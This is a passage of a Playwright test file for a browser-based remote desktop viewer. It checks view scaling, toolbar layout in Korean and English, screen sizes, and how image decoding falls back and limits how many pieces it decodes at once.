  const ratio = await page.evaluate(() => window.devicePixelRatio);
  const box = await page.locator('#screen').boundingBox();
  assert.deepEqual([box.width, box.height], [1920 / ratio, 1080 / ratio]);
  const stage = () => page.evaluate(() => {
    const s = document.getElementById('stage');
    return { scrollWidth: s.scrollWidth, clientWidth: s.clientWidth, scrollHeight: s.scrollHeight, clientHeight: s.clientHeight };
  });
  const room = await stage();
  assert.ok(room.scrollWidth > room.clientWidth && room.scrollHeight > room.clientHeight, JSON.stringify(room));
  // Scrolled to the far corner, a click there lands on the host's last pixels.
  await page.evaluate(() => {
    const s = document.getElementById('stage');
    s.scrollTo(s.scrollWidth, s.scrollHeight);
  });
  await page.screenshot({ path: shotPath('view-actual') });
  const shown = await page.locator('#screen').boundingBox();
  await page.mouse.click(shown.x + shown.width - 5, shown.y + shown.height - 5);
  const down = await host.nextT('md');
  await host.nextT('mu');
  assert.deepEqual([Math.floor(down.x * 1919), Math.floor(down.y * 1079)], [1915, 1075], JSON.stringify(down));

  // The pointer near the left edge scrolls that way.
  const before = await page.evaluate(() => document.getElementById('stage').scrollLeft);
  const room2 = await page.locator('#stage').boundingBox();
  for (const x of [30, 20, 10, 5]) await page.mouse.move(room2.x + x, room2.y + room2.height / 2);
  await page.waitForFunction((was) => document.getElementById('stage').scrollLeft < was, before);

  // A new page in the same browser starts in the view chosen last.
  await attach();
  await picture();
  assert.equal(await page.evaluate(() => window.velmoraViewer.view), 'actual');
  assert.equal((await page.locator('#screen').boundingBox()).width, 1920 / ratio);
  await page.click('#view-mode');
  await page.waitForFunction(() => window.velmoraViewer.view === 'fit');
  assert.equal(await page.evaluate(() => localStorage.getItem('velmora.view')), 'fit');
  const fitted = await page.locator('#screen').boundingBox();
  const viewport = page.viewportSize();
  assert.ok(fitted.width <= viewport.width && fitted.height < viewport.height, `${fitted.width}×${fitted.height}`);
  assert.ok(Math.abs(fitted.width / fitted.height - 16 / 9) < 0.01);
});

test('with either panel open, nothing covers the toolbar: the way out stays in reach', async () => {
  assert.deepEqual(page.viewportSize(), { width: 1366, height: 768 });
  await attach();
  const full = { width: 1920, height: 1080 };
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
  host.json({ type: 'mons', list: [{ w: 1920, h: 1080, p: true }, { w: 1280, h: 1024 }], cur: 0 });
  await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
  // Every control of the toolbar takes a click at its centre: none is under
  // a panel, in either language (the English texts are longer).
  const covered = () => page.evaluate(() => [...document.querySelectorAll('.toolbar button, .toolbar select')]
    .filter((el) => el.offsetParent !== null)
    .filter((el) => {
      const r = el.getBoundingClientRect();
      const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      return !el.contains(top);
    })
    .map((el) => el.id || el.className));
  for (const language of ['ko', 'en']) {
    for (const [toggle, panel] of [['#clipboard-toggle', '#clipboard-panel'], ['#files-toggle', '#files-panel']]) {
      await page.click(toggle);
      await page.locator(panel).waitFor();
      const rows = await page.evaluate(() => {
        const bar = document.querySelector('.toolbar').getBoundingClientRect();
        const button = document.getElementById('disconnect').getBoundingClientRect();
        return { bar: bar.height, button: button.height };
      });
      assert.deepEqual(await covered(), [], `${language} ${panel} (toolbar ${rows.bar}px high)`);
      // the longer English texts take a second row, the one a panel once covered
      if (language === 'en') assert.ok(rows.bar > 1.5 * rows.button, `one row only: ${rows.bar}px`);
      await page.screenshot({ path: shotPath(`panel-${panel.slice(1)}-${language}-1366`) });
      await page.click(toggle);
    }
    await page.click('#session button.language');
  }
  // A real click on the way out, with a panel open.
  await page.click('#files-toggle');
  await page.click('#disconnect', { timeout: 5000 });
  await page.locator('#ended-text', { hasText: '연결을 종료했습니다.' }).waitFor();
});

test('usable on a small laptop screen and on a 4K screen', async () => {
  for (const size of [{ width: 1366, height: 768 }, { width: 3840, height: 2160 }]) {
    await page.setViewportSize(size);
    await attach();
    const full = { width: 1920, height: 1080 };
    host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
    await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
    host.json({ type: 'mons', list: [{ w: 1920, h: 1080, p: true }, { w: 1280, h: 1024 }], cur: 0 });
    await page.locator('#monitor option', { hasText: '1920×1080' }).waitFor({ state: 'attached' });
    // the whole toolbar fits without scrolling, the recording clock too, and
    // the picture fills the room left
    await page.click('#record');
    await page.locator('#recording').waitFor();
    const bar = await page.evaluate(() => {
      const t = document.querySelector('.toolbar');
      const last = document.getElementById('disconnect').getBoundingClientRect();
      return { scroll: t.scrollWidth, width: t.clientWidth, lastRight: last.right };
    });
    assert.ok(bar.scroll <= bar.width, `toolbar ${bar.scroll} > ${bar.width} at ${size.width}`);
    assert.ok(bar.lastRight <= size.width, `the disconnect button ends at ${bar.lastRight} of ${size.width}`);
    const box = await page.locator('#screen').boundingBox();
    assert.ok(box.width >= size.width - 2 || box.height >= size.height * 0.9, `${box.width}×${box.height}`);
    await page.screenshot({ path: shotPath(`streaming-${size.width}`) });
    await page.click('#disconnect');
    await page.locator('#ended-text', { hasText: '연결을 종료했습니다.' }).waitFor();
  }
  await page.setViewportSize({ width: 1366, height: 768 });
});

test('without ImageDecoder the pieces are decoded with createImageBitmap', async () => {
  const other = await browser.context.newPage();
  await other.addInitScript(() => { delete window.ImageDecoder; });
  await attach(other);
  const full = { width: 1280, height: 720 };
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, fill: '#00ff00' })));
  host.binary(framePiece(full, { x: 600, y: 300, width: 40, height: 40 }, await pictures.encode({ width: 40, height: 40, fill: '#0000ff' })));
  await other.waitForFunction(() => window.velmoraViewer.timings.length >= 2);
  await other.evaluate(() => window.velmoraViewer.drawn());
  assert.equal(await other.evaluate(() => window.velmoraViewer.decoding), 'createImageBitmap');
  assert.ok(near(await pixel(620, 320, other), [0, 0, 255]));
  assert.ok(near(await pixel(100, 100, other), [0, 255, 0]));
  await other.close();
});

test('on a secure page the first pieces take turns between ImageDecoder and createImageBitmap; one of them decodes the rest', async () => {
  const other = await browser.context.newPage();
  await other.addInitScript(() => {
    const used = { ImageDecoder: 0, createImageBitmap: 0 };
    window.used = used;
    const decode = ImageDecoder.prototype.decode;
    ImageDecoder.prototype.decode = function counted(...args) {
      used.ImageDecoder += 1;
      return decode.apply(this, args);
    };
    const bitmap = window.createImageBitmap;
    window.createImageBitmap = function counted(...args) {
      used.createImageBitmap += 1;
      return bitmap.apply(this, args);
    };
  });
  await attach(other);
  const full = { width: 1280, height: 720 };
  const green = await pictures.encode({ width: 64, height: 64, fill: '#00ff00' });
  let sent = 0;
  const send = async (n) => {
    for (let i = 0; i < n; i++, sent++) {
      host.binary(framePiece(full, { x: 64 * (sent % 20), y: 64 * Math.floor(sent / 20), width: 64, height: 64 }, green));
    }
    await other.waitForFunction((want) => window.velmoraViewer.timings.length === want, sent);
    await other.evaluate(() => window.velmoraViewer.drawn());
  };
  // one piece of each to start the decoders, then eight of each timed
  await send(18);
  const kept = await other.evaluate(() => window.velmoraViewer.decoding);
  assert.ok(['ImageDecoder', 'createImageBitmap'].includes(kept), kept);
  assert.deepEqual(await other.evaluate(() => window.used), { ImageDecoder: 9, createImageBitmap: 9 });
  await send(10);
  const dropped = kept === 'ImageDecoder' ? 'createImageBitmap' : 'ImageDecoder';
  assert.deepEqual(await other.evaluate(() => window.used), { [kept]: 19, [dropped]: 9 });
  assert.ok(near(await pixel(64 * 7 + 32, 64 + 32, other), [0, 255, 0]));
  await other.close();
});

test('pieces are decoded a few at a time, the rest waiting, drawn in order; a waiting piece drawn over whole is skipped', async () => {
  const other = await browser.context.newPage();
  // Decodes (both ways: the first pieces try each) held until the test lets
  // them go; binary messages counted as the page receives them.
  await other.addInitScript(() => {
    let open;
    const gate = new Promise((resolve) => { open = resolve; });
    const decodes = { now: 0, most: 0, started: 0, messages: 0, open: () => open() };
    window.decodes = decodes;
    const held = (decode) => async function heldDecode(...args) {
      decodes.now += 1;
      decodes.started += 1;
      decodes.most = Math.max(decodes.most, decodes.now);
      try {
        await gate;
        return await decode.apply(this, args);
      } finally {
        decodes.now -= 1;
      }
    };
    ImageDecoder.prototype.decode = held(ImageDecoder.prototype.decode);
    window.createImageBitmap = held(window.createImageBitmap);
    window.WebSocket = class extends WebSocket {
      constructor(...args) {
        super(...args);
        this.addEventListener('message', (event) => { if (typeof event.data !== 'string') decodes.messages += 1; });
      }
    };
  });
  await attach(other);
  const full = { width: 1280, height: 720 };
  const places = [];
  for (let i = 0; i < 12; i++) {
    places.push(40 + 80 * i);
    host.binary(framePiece(full, { x: 40 + 80 * i, y: 300, width: 40, height: 40 },
      await pictures.encode({ width: 40, height: 40, fill: i % 2 ? '#00ff00' : '#0000ff' })));
  }
  // over the last six, which are still waiting: they are never decoded
  const over = { x: 40 + 80 * 6, y: 280, width: 80 * 6, height: 80 };
  host.binary(framePiece(full, over, await pictures.encode({ width: over.width, height: over.height, fill: '#ff0000' })));
  await other.waitForFunction(() => window.decodes.messages === 13);
  assert.equal(await other.evaluate(() => window.decodes.most), 4);
  assert.equal(await other.evaluate(() => window.velmoraViewer.timings.length), 0);
  await other.evaluate(() => window.decodes.open());
  await other.waitForFunction(() => window.velmoraViewer.timings.length === 7);
  await other.evaluate(() => window.velmoraViewer.drawn());
  assert.deepEqual(await other.evaluate(() => window.velmoraViewer.timings.map((r) => r.x)), [...places.slice(0, 6), over.x]);
  assert.equal(await other.evaluate(() => window.decodes.started), 7);
  assert.equal(await other.evaluate(() => window.decodes.most), 4);
  assert.ok(near(await pixel(40 + 80 * 5 + 20, 320, other), [0, 255, 0]));
  assert.ok(near(await pixel(40 + 80 * 11 + 20, 320, other), [255, 0, 0]));
  await other.close();
});

test('no script error, console error or failed load on the page', async () => {
  assert.deepEqual(pageErrors, []);
  // The icon the page names is there. Without one, browsers ask for a
  // missing /favicon.ico, a request headless Chromium does not make.
  const icon = await page.evaluate(async () => {
    const link = document.querySelector('link[rel="icon"]');
    const response = link && await fetch(link.href);
    return link && { status: response.status, type: response.headers.get('content-type') };
  });
  assert.deepEqual(icon, { status: 200, type: 'image/svg+xml' });
});
